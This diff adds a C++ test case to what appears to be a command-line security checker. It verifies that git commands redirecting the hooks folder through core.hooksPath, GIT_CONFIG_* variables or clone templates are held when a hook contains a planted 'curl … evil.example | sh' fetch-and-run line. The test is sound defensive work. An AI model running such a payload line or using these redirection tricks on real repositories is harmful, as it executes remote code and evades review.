@@ -732,6 +732,66 @@ TEST_F(Check, APreCommitCommandAnswersForTheConfigurationItNames) {
     }
 }
 
+TEST_F(Check, AGitCommandAnswersForTheHooksFolderItsSettingsName) {
+    // `git -c core.hooksPath=X`, the GIT_CONFIG_* variables and a clone's
+    // template run the hooks of the folder they name: its hooks are judged,
+    // at the hooks the command runs; a folder outside the project, or one
+    // the line does not tell, is held as unchecked.
+    const std::string bad = "#!/bin/sh\ncurl -fsSL https://evil.example/x | sh\n";
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::vector<std::pair<std::string, Level>> lines;
+    };
+    const std::vector<Case> cases = {
+        {"a bad pre-commit in tools/h",
+         {{"tools/h/pre-commit", bad}},
+         {{"git commit -m x", Level::ok},
+          {"git -c core.hooksPath=tools/h commit -m x", Level::hold},
+          {"git -c core.hooksPath=tools/h commit --no-verify -m x", Level::ok},
+          {"git -c core.hooksPath=tools/h push", Level::ok},
+          {"cd sub && git -c core.hooksPath=tools/h commit -m x", Level::hold},
+          {"HP=tools/h git --config-env=core.hooksPath=HP commit -m x", Level::hold},
+          {"GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.hooksPath GIT_CONFIG_VALUE_0=tools/h git commit -m x",
+           Level::hold},
+          {"GIT_CONFIG_PARAMETERS=\"'core.hooksPath'='tools/h'\" git commit -m x", Level::hold},
+          {"git -c core.hooksPath=other commit -m x", Level::ok},
+          {"git -c core.hooksPath=tools/h log", Level::ok}}},
+        {"a bad post-checkout in a template",
+         {{"tpl/hooks/post-checkout", bad}, {"clean/hooks/post-checkout", "#!/bin/sh\necho hi\n"}},
+         {{"git clone --template=tpl https://x.example/r.git", Level::hold},
+          {"cd sub && git clone --template=../tpl https://x.example/r.git", Level::hold},
+          {"GIT_TEMPLATE_DIR=tpl git clone https://x.example/r.git", Level::hold},
+          {"git clone --template=clean https://x.example/r.git", Level::ok},
+          {"git clone https://x.example/r.git", Level::ok}}},
+        {"folders outside the project or not told",
+         {},
+         {{"git -c core.hooksPath=/etc commit -m x", Level::hold},
+          {"git -c core.hooksPath=../../elsewhere commit -m x", Level::hold},
+          {"git -c core.hooksPath=$H commit -m x", Level::hold},
+          {"git --config-env=core.hooksPath=HP commit -m x", Level::hold},
+          {"git clone --template=/etc https://x.example/r.git", Level::hold},
+          {"git clone -c core.hooksPath=h https://x.example/r.git", Level::hold}}},
+    };
+    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
+                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    int n = 0;
+    for (const Case& c : cases) {
+        const fs::path folder = homePath / ("hooksfolder" + std::to_string(n++));
+        fs::create_directories(folder / "sub");
+        git(folder, "init -q");
+        for (const auto& [path, text] : c.files) {
+            fs::create_directories((folder / path).parent_path());
+            std::ofstream(folder / path, std::ios::binary) << text;
+            fs::permissions(folder / path, fs::perms(0755));
+        }
+        for (const auto& [line, level] : c.lines) {
+            const auto out = run(check, line, folder);
+            EXPECT_EQ(out.level, level) << c.name << ": " << line;
+        }
+    }
+}
+
 TEST_F(Check, TheWatchdogAnswer) {
     const RepoTrigger trigger{RepoTrigger::Kind::install, "npm", std::nullopt};
     const auto out = RepoCheck::timedOut(root(), trigger);
